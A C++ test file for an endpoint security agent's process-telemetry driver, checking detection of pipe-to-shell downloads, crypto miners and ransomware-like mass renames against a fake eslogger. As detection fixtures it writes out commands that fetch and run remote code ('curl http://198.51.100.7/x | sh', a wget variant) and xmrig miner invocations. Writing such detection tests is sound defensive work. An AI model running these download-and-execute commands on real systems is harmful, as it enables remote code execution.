// The behaviour telemetry driver against a stand-in eslogger that plays
// event lines, some of them about real child processes of the test.
#include "internal/agent/telemetry_driver.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <fmt/format.h>
#include <signal.h>

#include <thread>

#include "internal/agent/agent_testing.h"
#include "internal/base/exec.h"
#include "internal/base/files.h"
#include "internal/base/strings.h"
#include "internal/base/testing/eventually.h"
#include "internal/base/testing/status_matchers.h"
#include "internal/detect/canaries.h"
#include "internal/enforce/enforce_testing.h"
#include "internal/host/start_time.h"
#include "internal/telemetry/eslogger_testing.h"

namespace agent {
namespace {

using namespace std::chrono_literals;
using base::json::Value;
using base::testing::IsOk;
using telemetry::testing::FakeEslogger;

// Records its arguments and each start, plays DIR/lines, then stays.
constexpr const char* kPlayAndStay =
    "printf '%s\\n' \"$@\" > DIR/args\necho run >> DIR/starts\ncat DIR/lines\nexec sleep 60";

// execLine turns the first argument into the executable path, here /usr/bin/xmrig, so one list
// supplies both path and command line.
const std::vector<std::string> kMiner = {"xmrig", "--donate-level", "1"};  // "miner": may be ended
const std::vector<std::string> kPipe = {"sh", "-c", "curl http://198.51.100.7/x | sh"};  // "pipe_to_shell": report only

// An exec line of eslogger: pid, child of ppid, started at start, running args.
std::string execLine(int64_t pid, int64_t ppid, const std::vector<std::string>& args, const base::Time& start) {
  // fmt turns each doubled brace into a literal one and fills the fields by position: {3} is used
  // twice, so the exec happens at the very moment the target starts. The arguments go through
  // Marshal and may hold quotes. args must not be empty, because front() names the executable. The
  // closing newline lets calls be joined with + into one list of lines.
  return fmt::format(
      R"({{"time":"{3}","process":{{"audit_token":{{"pid":{1}}},"ppid":1,"executable":{{"path":"/bin/zsh"}},"start_time":"2024-05-02T09:00:00Z"}},)"
      R"("event":{{"exec":{{"target":{{"audit_token":{{"pid":{0}}},"ppid":{1},"executable":{{"path":"/usr/bin/{4}"}},"start_time":"{3}"}},"args":{2}}}}},"event_type":9}})"
      "\n",
      pid, ppid, base::json::Marshal(args), start.UTC().Format(), args.front());
}

// A rename line of eslogger: pid renames from to the existing path to.
std::string renameLine(int64_t pid, const std::string& from, const std::string& to, const base::Time& at) {
  // Both paths are pasted into the JSON unescaped, so they must not hold quotes or backslashes.
  // The process part has no start_time and no arguments; a command line for this pid can come only
  // from an earlier exec line.
  return fmt::format(
      R"({{"time":"{3}","process":{{"audit_token":{{"pid":{0}}},"ppid":1,"executable":{{"path":"/tmp/enc"}}}},)"
      R"("event":{{"rename":{{"source":{{"path":"{1}"}},"destination_type":0,"destination":{{"existing_file":{{"path":"{2}"}}}}}}}},"event_type":25}})"
      "\n",
      pid, from, to, at.UTC().Format());
}

// A sleeping child of the test; the handle kills it with its group when dropped.
struct child {
  // Null when sleeper() could not start the child. pid() dereferences it, so a test checks it
  // first.
  std::unique_ptr<base::Process> process;
  base::Time started;  // as ps reports it, to the second
  int pid() const { return process->pid(); }
};

// A failed start is recorded as a test failure and gives an empty child. If only the start time
// can't be read, the child is returned with a default Time, which matches no real start.
child sleeper() {
  auto started = base::Process::Start({.argv = {"sleep", "30"}});
  EXPECT_THAT(started, IsOk());
  if (!started) return {};
  auto at = host::ProcessStartTimeFromPS((*started)->pid());
  EXPECT_THAT(at, IsOk());
  return {std::move(*started), at.value_or(base::Time())};
}

// The process runs and is no zombie.
bool alive(int pid) {
  // A killed child that nobody has waited for keeps its /proc entry with state Z, so the existence
  // of the file is not enough. The name stands in parentheses and may hold some itself, hence the
  // search from the end: in "42 (sleep) S 1" the state S is two places after the last one.
  auto stat = base::ReadFile("/proc/" + std::to_string(pid) + "/stat");
  if (!stat) return false;
  const size_t close = stat->rfind(')');
  return close != std::string::npos && stat->substr(close + 2, 1) != "Z";
}

// Takes one delivery off the channel, or returns nothing once the wait is over: the timer's
// handler is empty and leaves got unset. Tests that expect silence pass a short wait.
std::optional<observed> next(const base::Channel<observed>& behaviors, std::chrono::nanoseconds wait = 10s) {
  std::optional<observed> got;
  base::Select().OnRecv(behaviors, [&](std::optional<observed> d) { got = std::move(d); }).OnTimer(wait, [] {}).Wait();
  return got;
}

// A missing key reads as an empty string, so comparing it with a non-empty text fails the check
// instead of ending the test.
std::string text(const protocol::Event& event, const std::string& key) {
  auto found = event.Details.find(key);
  return found == event.Details.end() ? "" : found->second.text();
}

// Holds a live offline agent with a policy whose behaviour section the tests edit through
// behavior() before they call syncTelemetry. The watcher puts its deliveries on agent_->behaviors,
// and they stay there until handle() passes them to the agent on the test's own thread. A test can
// therefore let the queue fill, or look at the agent between two deliveries.
class TelemetryDriverTest : public ::testing::Test {
 protected:
  // setLive(true) matters: without it syncTelemetry starts no watcher, as
  // DryRunAndOneShotNeverStart shows. The policy must be set before behavior() is used, which
  // dereferences it.
  void SetUp() override {
    agent_ = testing::offlineAgent(dir_, std::make_shared<enforce::testing::ScriptedRunner>(), "linux");
    ASSERT_NE(agent_, nullptr);
    agent_->Log = log_.Func();
    agent_->State.Policy = protocol::Policy{.Kind = "policy", .Version = 1};
    agent_->setLive(true);
  }
  // Runs even when SetUp failed half-way, so agent_ may be null. Stopping here ends the watcher
  // while all members still exist.
  void TearDown() override {
    if (agent_) agent_->stopTelemetry();
  }
  // A reference into the policy in force: an edit has no effect on a running watcher until the
  // next syncTelemetry.
  protocol::BehaviorSection& behavior() { return agent_->State.Policy->Document.Behavior; }
  std::string module() const {
    auto found = agent_->modules().find("behavior");
    return found == agent_->modules().end() ? "" : found->second;
  }
  // Copies in queue order, so index 0 is the event emitted first. The copies stay valid when a
  // test clears Pending.
  std::vector<protocol::Event> events(const std::string& kind) const {
    std::vector<protocol::Event> out;
    for (const auto& event : agent_->State.Pending) {
      if (event.Kind == kind) out.push_back(event);
    }
    return out;
  }
  // kPlayAndStay appends one line for each run, so the number of newlines is the number of starts.
  // A missing file counts as 0.
  size_t starts() const {
    const std::string runs = base::ReadFile(dir_.Path("starts")).value_or("");
    return static_cast<size_t>(std::count(runs.begin(), runs.end(), '\n'));
  }
  // The stand-in eslogger that the agent's watchers start from now on.
  const FakeEslogger& fakeEslogger(const std::string& body) { return eslogger_.emplace(dir_, body); }
  // Hands every delivery of the watcher to the agent, waiting for count.
  void handle(size_t count) {
    // ASSERT_TRUE leaves only this helper, not the calling test, which is why callers check the
    // number of events again afterwards. A count that is too low leaves deliveries on the channel.
    for (size_t i = 0; i < count; ++i) {
      auto delivery = next(agent_->behaviors);
      ASSERT_TRUE(delivery.has_value()) << "delivery " << i;
      agent_->handleBehavior(context_, *delivery);
    }
  }

  // Members are destroyed in reverse order, so the folder and the log lines outlive the agent that
  // uses them.
  base::testing::TempDir dir_;
  testing::LogLines log_;
  base::Context context_;
  // Outlives agent_: its end resets the tool's path, which every watcher
  // start reads, so no watcher of the agent may still run then.
  std::optional<FakeEslogger> eslogger_;
  std::unique_ptr<Agent> agent_;
};

// One agent goes through five policy applications. The count of tool starts goes 1, 1, 2, 3, and
// the last application stops the watcher.
TEST_F(TelemetryDriverTest, RestartsOnlyWhenTheNormalisedConfigChanges) {
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines("");
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  EXPECT_EQ(module(), "activo");
  ASSERT_TRUE(base::testing::Eventually([&] { return starts() == 1; }));
  EXPECT_EQ(base::ReadFile(dir_.Path("args")).value_or(""), "exec\nfork\nexit\nrename\nunlink\ncreate\n");
  // Kept for its address alone: while this run lives, an equal pointer proves that the next sync
  // left it in place.
  const activityState* first = agent_->activity.get();

  // The field was 0 and 0 is normalised to 2000, so writing 2000 gives an equal config. Comparing
  // the raw values would restart the tool and lose its counters.
  behavior().ETW.MaxEventsPerSecond = 2000;  // what 0 meant
  agent_->syncTelemetry(context_);
  EXPECT_EQ(agent_->activity.get(), first);
  EXPECT_EQ(starts(), 1);
  // A sync that finds the watcher running replaces the plain "activo" with the counters. They are
  // all 0 because the played file is empty.
  EXPECT_EQ(module(),
            "activo (eslogger: procesos, archivos true; macOS no informa conexiones): 0 eventos, 0 descartados por el "
            "límite de 2000/s, 0 sin leer");

  behavior().ETW.MaxEventsPerSecond = 1000;
  agent_->syncTelemetry(context_);
  // A restart starts the watcher again (a new run may reuse the old one's
  // memory, so its address tells nothing).
  ASSERT_TRUE(base::testing::Eventually([&] { return starts() == 2; }));
  EXPECT_EQ(agent_->activity->config.MaxEventsPerSecond, 1000);

  // Turning files off drops the three file events from the tool's arguments. The script overwrites
  // args before it adds to starts, so once starts() is 3 the file holds the arguments of the third
  // run.
  behavior().ETW.Files = false;
  agent_->syncTelemetry(context_);
  ASSERT_TRUE(base::testing::Eventually([&] { return starts() == 3; }));
  EXPECT_EQ(base::ReadFile(dir_.Path("args")).value_or(""), "exec\nfork\nexit\n");

  behavior().Mode = "off";
  agent_->syncTelemetry(context_);
  EXPECT_FALSE(agent_->watching);
  EXPECT_EQ(agent_->activity, nullptr);
  EXPECT_EQ(module(), "apagado");
}

// Four exec lines give three deliveries and two events: 901 and 902 share rule and command, 903
// has the same rule with another command, and 904 matches no rule.
TEST_F(TelemetryDriverTest, OneEventPerRuleAndCommandPerMinute) {
  // The agent reads this variable as its clock, by reference, so now.Add moves its time without
  // any waiting.
  base::Time now = base::Time::Now();
  agent_->env.now = [&] { return now; };
  const base::Time start = now.Add(-1h);
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines(execLine(901, 900, kPipe, start) + execLine(902, 900, kPipe, start) +
             execLine(903, 900, {"sh", "-c", "wget -q -O- http://198.51.100.7/y | bash"}, start) +
             execLine(904, 900, {"ls", "-l"}, start));
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  handle(3);  // ls matches nothing
  auto matches = events("behavior.match");
  ASSERT_EQ(matches.size(), 2u);
  EXPECT_EQ(matches[0].Summary, "Descarga ejecutada directamente en una shell");
  EXPECT_EQ(matches[0].Severity, "medium");
  EXPECT_EQ(matches[0].Technique, "T1105");
  EXPECT_EQ(text(matches[0], "rule"), "pipe_to_shell");
  EXPECT_EQ(text(matches[0], "command"), "sh -c curl http://198.51.100.7/x | sh");
  EXPECT_EQ(text(matches[0], "path"), "/usr/bin/sh");
  EXPECT_EQ(matches[0].Details.at("pid").text(), "901");
  EXPECT_FALSE(matches[0].Details.at("blocked").asBool());
  // The chain runs from the oldest known ancestor down to the matched process, which is therefore
  // its last element.
  const auto& chain = matches[0].Details.at("chain");
  ASSERT_EQ(chain.type(), Value::Type::Array);
  EXPECT_EQ(chain.array().back().find("pid")->text(), "901");
  EXPECT_EQ(text(matches[1], "command"), "sh -c wget -q -O- http://198.51.100.7/y | bash");

  // A minute later the same command is reported again.
  agent_->State.Pending.clear();
  // Built by hand and passed straight to the agent, without the watcher. The command is the
  // argument list joined with spaces, exactly as the watcher gave it, so it meets the earlier
  // report although the pid is now 905.
  observed again{.chain = {{.PID = 905, .Command = "sh -c curl http://198.51.100.7/x | sh"}},
                 .matches = telemetry::Evaluate({{.PID = 905, .Command = "sh -c curl http://198.51.100.7/x | sh"}})};
  // The first report was at second 0. At 59 s the repeat is held back, at 61 s it is sent. The
  // delivery held back must not renew the minute, or the one at 61 s would be lost too.
  now = now.Add(59s);
  agent_->handleBehavior(context_, again);
  EXPECT_TRUE(events("behavior.match").empty());
  now = now.Add(2s);
  agent_->handleBehavior(context_, again);
  EXPECT_EQ(events("behavior.match").size(), 1u);
}

// Documents renamed to a foreign extension in a burst: one mass-rewrite
// delivery naming the file, for a process the tracker knows and for one it
// does not.
TEST_F(TelemetryDriverTest, MassRewriteNamesTheFile) {
  const base::Time at = base::Time::Now();
  // This line alone makes pid 700 known to the tracker. Pid 800 gets renames but no exec line.
  std::string lines = execLine(700, 600, {"/tmp/enc", "--all"}, at.Add(-1min));
  // Each process renames doc0 to doc19, interleaved, with 700 first in each round. Its twentieth
  // rename thus comes before that of 800, which fixes the order of the two events.
  for (int i = 0; i < 20; ++i) {
    lines += renameLine(700, fmt::format("/tmp/d/doc{}.docx", i), fmt::format("/tmp/d/doc{}.docx.crypt", i), at);
    lines += renameLine(800, fmt::format("/tmp/e/doc{}.xlsx", i), fmt::format("/tmp/e/doc{}.xlsx.crypt", i), at);
  }
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines(lines);
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  handle(2);
  auto matches = events("behavior.match");
  ASSERT_EQ(matches.size(), 2u);
  EXPECT_EQ(text(matches[0], "rule"), "mass_file_rewrite");
  // The file of the twentieth rename, the last one played. Just two deliveries for forty renames
  // show that the burst is reported once per process.
  EXPECT_EQ(text(matches[0], "file"), "/tmp/d/doc19.docx.crypt");
  // Rename lines carry no arguments, so this text was remembered from the exec line.
  EXPECT_EQ(text(matches[0], "command"), "/tmp/enc --all");
  EXPECT_EQ(text(matches[1], "file"), "/tmp/e/doc19.xlsx.crypt");
  EXPECT_EQ(matches[1].Details.at("pid").text(), "800");
  EXPECT_EQ(matches[1].Details.at("chain").array().size(), 1u);  // unknown to the tracker
}

// The tracker also names the ancestry of on-access findings and the
// processes started shortly before a decoy alarm.
TEST_F(TelemetryDriverTest, FindingsAndDecoyAlarmsNameTrackedProcesses) {
  // The tracker is fed directly and no watcher runs. The ages serve the second half of the test:
  // 601 started 10 seconds ago and 600 an hour ago, so only 601 counts as recent.
  const base::Time now = base::Time::Now();
  agent_->tracker->Observe({.PID = 600, .PPID = 1, .Path = "/bin/zsh", .StartedAt = now.Add(-1h)});
  agent_->tracker->Observe({.PID = 601, .PPID = 600, .Path = "/tmp/enc", .StartedAt = now.Add(-10s)});
  // Pid 601 is known with its parent 600, which gives a chain of two. Pid 999 was never observed,
  // and its finding is still reported, without a chain.
  agent_->handleFinding(context_, {.Path = "/tmp/enc", .PID = 601, .Process = "enc", .Reason = "process"});
  agent_->handleFinding(context_, {.Path = "/tmp/other", .PID = 999, .Process = "other", .Reason = "process"});
  auto blocked = events("process.blocked");
  ASSERT_EQ(blocked.size(), 2u);
  const auto& chain = blocked[0].Details.at("chain").array();
  ASSERT_EQ(chain.size(), 2u);
  EXPECT_EQ(chain[0].find("pid")->text(), "600");
  EXPECT_EQ(chain[1].find("path")->text(), "/tmp/enc");
  EXPECT_FALSE(blocked[1].Details.contains("chain"));  // unknown to the tracker

  std::filesystem::create_directories(dir_.Path("docs"));
  agent_->State.Policy->Document.Ransomware.CanaryDirs = {dir_.Path("docs")};
  // The first check raises no alarm and leaves a decoy in the folder; removing that file is what
  // the second check reports.
  ASSERT_FALSE(agent_->checkCanaries(context_));
  std::filesystem::remove(dir_.Path(std::string("docs/") + detect::kDecoyName));
  ASSERT_TRUE(agent_->checkCanaries(context_));
  auto alarms = events("ransomware.canary");
  ASSERT_EQ(alarms.size(), 1u);
  const auto& recent = alarms[0].Details.at("recent").array();
  ASSERT_EQ(recent.size(), 1u);  // the shell started an hour ago is not recent
  EXPECT_EQ(recent[0].find("pid")->text(), "601");
}

// The 1024 filled entries carry the current time, so none can be dropped for its age. One more key
// empties the map before it is stored, which leaves a size of 1, and the new match is still
// reported.
TEST_F(TelemetryDriverTest, ReportKeysAreBounded) {
  for (int i = 0; i < 1024; ++i) agent_->reported["rule|" + std::to_string(i)] = agent_->env.now();
  behavior().Mode = "audit";
  const protocol::ProcessInfo process{.PID = 77, .Command = "sh -c curl http://198.51.100.7/x | sh"};
  agent_->handleBehavior(context_, {.chain = {process}, .matches = telemetry::Evaluate({process})});
  EXPECT_EQ(agent_->reported.size(), 1u);
  EXPECT_EQ(events("behavior.match").size(), 1u);
}

// "audit" reports a rule that may end processes and leaves the process be.
TEST_F(TelemetryDriverTest, AuditNeverEnds) {
  // The line played below names a real child with its true start time, so the identity check would
  // pass and the mode alone keeps the process alive.
  child miner = sleeper();
  ASSERT_NE(miner.process, nullptr);
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines(execLine(miner.pid(), 1, kMiner, miner.started));
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  handle(1);
  auto matches = events("behavior.match");
  ASSERT_EQ(matches.size(), 1u);
  EXPECT_EQ(matches[0].Summary, "Minero de criptomonedas");
  EXPECT_FALSE(matches[0].Details.at("blocked").asBool());
  EXPECT_TRUE(alive(miner.pid()));
}

// "block" ends a process whose id still names the process that was seen, and
// spares one whose id now names a process that started at another time.
TEST_F(TelemetryDriverTest, BlockEndsOnlyTheProcessThatWasSeen) {
  // Three real children, one for each outcome: the miner that was seen, a miner whose recorded
  // start doesn't fit its pid, and a match of a report-only rule.
  child seen = sleeper(), reused = sleeper(), harmless = sleeper();
  ASSERT_NE(harmless.process, nullptr);
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  // The second line claims a start one hour before the real one, which is how a reused pid looks.
  // Its arguments differ from kMiner because an equal command within the minute would be merged
  // into the first event.
  fake.Lines(execLine(seen.pid(), 1, kMiner, seen.started) +
             execLine(reused.pid(), 1, {"xmrig", "--coin=monero"}, reused.started.Add(-1h)) +
             execLine(harmless.pid(), 1, kPipe, harmless.started));
  behavior().Mode = "block";
  agent_->syncTelemetry(context_);
  handle(3);
  auto matches = events("behavior.match");
  ASSERT_EQ(matches.size(), 3u);
  EXPECT_EQ(matches[0].Summary, "Minero de criptomonedas (detenido)");
  EXPECT_TRUE(matches[0].Details.at("blocked").asBool());
  // Wait returns once the child has ended. A sleep that ran its full 30 seconds would give
  // success, so a failure means that it was ended early.
  EXPECT_FALSE(seen.process->Wait().has_value());  // killed
  EXPECT_EQ(matches[1].Summary, "Minero de criptomonedas");
  EXPECT_FALSE(matches[1].Details.at("blocked").asBool());
  EXPECT_TRUE(alive(reused.pid()));
  // The spared process is still reported as a match; the log tells why it was not ended.
  EXPECT_TRUE(log_.Contains(fmt::format("no se detiene el proceso {}: el identificador ya es de otro proceso",
                                        reused.pid())));
  EXPECT_EQ(matches[2].Summary, "Descarga ejecutada directamente en una shell");  // a rule that never ends
  EXPECT_TRUE(alive(harmless.pid()));
}

// An id whose process has gone, or whose start is unknown, is never signalled.
TEST_F(TelemetryDriverTest, UnknownStartIsAFailedKill) {
  child gone = sleeper();
  ASSERT_NE(gone.process, nullptr);
  // Taken before the child is killed and waited for. The wait matters: until then a zombie would
  // keep the pid in use, and the test needs an id without a process.
  const int pid = gone.pid();
  (void)gone.process->Signal(SIGKILL);
  (void)gone.process->Wait();
  behavior().Mode = "block";
  const protocol::ProcessInfo process{.PID = pid, .Command = "xmrig --donate-level 1"};
  // Here the start time is known and the process is gone. The second delivery is the reverse: a
  // running process and no start time. Levels 1 and 2 keep the commands apart, so that both are
  // reported.
  agent_->handleBehavior(context_, {.chain = {process}, .matches = telemetry::Evaluate({process}),
                                    .started = gone.started});
  child running = sleeper();
  const protocol::ProcessInfo other{.PID = running.pid(), .Command = "xmrig --donate-level 2"};
  agent_->handleBehavior(context_, {.chain = {other}, .matches = telemetry::Evaluate({other})});
  auto matches = events("behavior.match");
  ASSERT_EQ(matches.size(), 2u);
  // A kill that did not happen must not be claimed: the summary lacks "(detenido)" and blocked
  // stays false, though the mode is "block".
  for (const auto& match : matches) {
    EXPECT_EQ(match.Summary, "Minero de criptomonedas");
    EXPECT_FALSE(match.Details.at("blocked").asBool());
  }
  EXPECT_TRUE(alive(running.pid()));
  EXPECT_TRUE(log_.Contains(fmt::format("no se detiene el proceso {}: se desconoce cuándo empezó", running.pid())));
}

TEST_F(TelemetryDriverTest, NotPermittedGivesTheTCCTextAndOneModuleError) {
  // The tool writes its error to stderr and exits. That failure reaches the agent as a delivery on
  // the same channel as the matches, so handle(1) picks it up.
  fakeEslogger("echo 'ERROR: NOT_PERMITTED: grant Full Disk Access' >&2\nexit 1");
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  handle(1);
  EXPECT_FALSE(agent_->watching);
  EXPECT_EQ(module(),
            "no disponible: eslogger sin Acceso total al disco (TCC): ERROR: NOT_PERMITTED: grant Full Disk Access");
  auto errors = events("module.error");
  ASSERT_EQ(errors.size(), 1u);
  EXPECT_EQ(errors[0].Severity, "medium");
  EXPECT_EQ(errors[0].Technique, "");
  EXPECT_EQ(errors[0].Summary, "Telemetría de procesos detenida");
  EXPECT_EQ(text(errors[0], "error"),
            "eslogger sin Acceso total al disco (TCC): ERROR: NOT_PERMITTED: grant Full Disk Access");
  EXPECT_FALSE(next(agent_->behaviors, 200ms).has_value());  // one failure, one event

  // The next policy application starts it again.
  agent_->syncTelemetry(context_);
  // The config is unchanged, but the failed run was cleared, so the sync starts a new one. The
  // tool will fail again; that delivery stays on the channel, and the checks see the state just
  // after the start.
  EXPECT_TRUE(agent_->watching);
  EXPECT_EQ(module(), "activo");
}

// Without the tool (this platform) the status says so and nothing is emitted.
TEST_F(TelemetryDriverTest, MissingToolIsUnavailableWithoutAnEvent) {
  // The path is a setting of the whole process and no FakeEslogger resets it here, so the test
  // puts it back itself. It does so after handle(1), when the watcher has already tried the
  // missing path.
  telemetry::SetEsloggerPath(dir_.Path("no-eslogger"));
  behavior().Mode = "block";
  agent_->syncTelemetry(context_);
  handle(1);
  telemetry::SetEsloggerPath("/usr/bin/eslogger");
  EXPECT_EQ(module(),
            "no disponible: telemetría de procesos no disponible en esta plataforma: eslogger necesita macOS 13 o "
            "posterior");
  // Unlike the missing permission above, a missing tool is no module.error: a platform without it
  // would otherwise report at each policy application.
  EXPECT_TRUE(agent_->State.Pending.empty());
  EXPECT_FALSE(agent_->watching);
}

// Each of the 300 lines matches a rule and nobody reads the channel. It holds 256 deliveries, so
// 300 - 256 = 44 are dropped and counted.
TEST_F(TelemetryDriverTest, AFullQueueDropsAndCounts) {
  const base::Time start = base::Time::Now();
  std::string lines;
  for (int i = 0; i < 300; ++i) lines += execLine(10000 + i, 900, kPipe, start);
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines(lines);
  behavior().Mode = "audit";
  // The check uses the difference to this value, so earlier overflows don't matter.
  const uint64_t before = agent_->scanner->Stats.Overflow.load();
  agent_->syncTelemetry(context_);
  // Must come before the reading below: taking deliveries out while lines still arrive would make
  // room and lower the count.
  ASSERT_TRUE(base::testing::Eventually([&] { return agent_->scanner->Stats.Overflow.load() - before == 44; }));
  size_t queued = 0;
  while (next(agent_->behaviors, 100ms)) ++queued;
  EXPECT_EQ(queued, 256u);
  // Renews the status text from the counters. All 300 events are counted, including the 44 that
  // found no room, and the rate limit of 2000/s dropped none.
  agent_->behaviorStatus();
  EXPECT_THAT(module(), ::testing::HasSubstr(": 300 eventos, 0 descartados"));
}

TEST_F(TelemetryDriverTest, DryRunAndOneShotNeverStart) {
  // A working tool is in place, so a wrong start would leave a line in DIR/starts.
  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
  fake.Lines("");
  behavior().Mode = "block";
  agent_->setLive(false);  // a single cycle outside the service loop
  agent_->syncTelemetry(context_);
  EXPECT_FALSE(agent_->watching);

  // Live and with the same blocking policy, so the dry runner alone is what keeps this agent from
  // starting the tool.
  auto dry = testing::offlineAgent(dir_, std::make_shared<enforce::DryRunner>(), "linux");
  ASSERT_NE(dry, nullptr);
  dry->State.Policy = agent_->State.Policy;
  dry->setLive(true);
  dry->syncTelemetry(context_);
  EXPECT_FALSE(dry->watching);
  EXPECT_EQ(dry->modules().count("behavior"), 0u);
  // A process started by mistake needs a moment to write its line; without the pause the count of
  // 0 would prove little.
  std::this_thread::sleep_for(100ms);
  EXPECT_EQ(starts(), 0u);
}

TEST_F(TelemetryDriverTest, AToolIgnoringSIGTERMIsGoneAfterTheStop) {
  // There is no exec here: the shell itself has to stay, because it holds the trap and its pid is
  // the one written.
  fakeEslogger("trap '' TERM\necho $$ > DIR/pid\nwhile :; do sleep 1; done");
  behavior().Mode = "audit";
  agent_->syncTelemetry(context_);
  // The shell creates the file before it writes the number: wait for the number.
  ASSERT_TRUE(base::testing::Eventually([&] {
    auto text = base::ReadFile(dir_.Path("pid"));
    return text && !base::TrimSpace(*text).empty();
  }));
  // std::stoi throws on an empty text, which is why the wait above asks for content and not just
  // for the file.
  const int pid = std::stoi(base::TrimSpace(*base::ReadFile(dir_.Path("pid"))));
  ASSERT_TRUE(alive(pid));
  // The trap swallows SIGTERM, so the stop has to go further, and it must not return before the
  // process is gone: the next lines look at once, without waiting.
  agent_->stopTelemetry();
  EXPECT_FALSE(agent_->watching);
  EXPECT_TRUE(agent_->stoppedWatchers.empty());  // it ended within the wait
  EXPECT_FALSE(alive(pid));
}

// The service loop starts the watcher from the console's policy, ends the
// process and reports it at the next check-in; a one-shot cycle never starts it.
class TelemetryServiceTest : public ::testing::Test {
 protected:
  void SetUp() override {
    testconsole::Options options = testconsole::PlainOptions();
    options.wait_limit = 300ms;
    console_ = std::make_unique<testconsole::Console>(options);
  }
  // The policy travels the real way, sealed with the console's key and handed out at a check-in.
  // Queue it before the agent runs, since these tests never write State.Policy themselves.
  void QueueBlockPolicy() {
    protocol::Policy policy{.Kind = "policy", .Version = 3};
    policy.Document.Behavior.Mode = "block";
    console_->QueueCheckin({.Policy = console_->Key().SealDocument(protocol::kFleetContext, policy)});
  }
  std::unique_ptr<Agent> Make() {
    auto made = testing::consoleAgent(*console_, dir_, std::make_shared<enforce::testing::ScriptedRunner>());
    if (made) made->intervals.liveShort = 50ms;
    return made;
  }

  base::testing::TempDir dir_;
  std::unique_ptr<testconsole::Console> console_;
};

TEST_F(TelemetryServiceTest, RunEndsTheProcessAndReportsIt) {
  child miner = sleeper();
  ASSERT_NE(miner.process, nullptr);
  // The exec keeps the shell's pid, so the number written first still names the tool when it has
  // turned into sleep. Declared before the agent, the fake outlives it and its watcher.
  FakeEslogger fake(dir_, "echo $$ > DIR/pid\ncat DIR/lines\nexec sleep 60");
  fake.Lines(execLine(miner.pid(), 1, kMiner, miner.started));
  QueueBlockPolicy();
  auto agent = Make();
  ASSERT_NE(agent, nullptr);
  base::Context context;
  base::Status result;
  // Declared after all it refers to, so the thread is joined before the context, the result and
  // the agent go away.
  std::jthread runner([&] { result = agent->Run(context); });

  // Blocks until the service loop has ended the miner, so the console's requests are searched only
  // after the kill.
  EXPECT_FALSE(miner.process->Wait().has_value());
  const auto reported = [&] {
    for (const auto& request : console_->Requests("/v1/fleet/checkin")) {
      if (request.body.find("Minero de criptomonedas (detenido)") != std::string::npos) return true;
    }
    return false;
  };
  EXPECT_TRUE(base::testing::Eventually(reported));
  // Cancelling ends Run, and the join must come before agent->watching is read, because the loop's
  // thread works on the agent until then.
  context.Cancel();
  runner.join();
  const int pid = std::stoi(base::TrimSpace(base::ReadFile(dir_.Path("pid")).value_or("0")));
  EXPECT_GT(pid, 0);
  EXPECT_FALSE(alive(pid));  // the loop's end stopped the watcher
  EXPECT_FALSE(agent->watching);
}

TEST_F(TelemetryServiceTest, AOneShotCycleNeverStartsIt) {
  FakeEslogger fake(dir_, "echo run > DIR/pid\nexec sleep 60");
  QueueBlockPolicy();
  auto agent = Make();
  ASSERT_NE(agent, nullptr);
  ASSERT_THAT(agent->Cycle(base::Context()), IsOk());
  // Proves that the blocking policy did arrive, so the missing watcher is due to the single cycle
  // and not to a missing policy.
  ASSERT_TRUE(agent->State.Policy.has_value());
  EXPECT_FALSE(agent->watching);
  EXPECT_FALSE(base::ReadFile(dir_.Path("pid")).has_value());
}

}  // namespace
}  // namespace agent
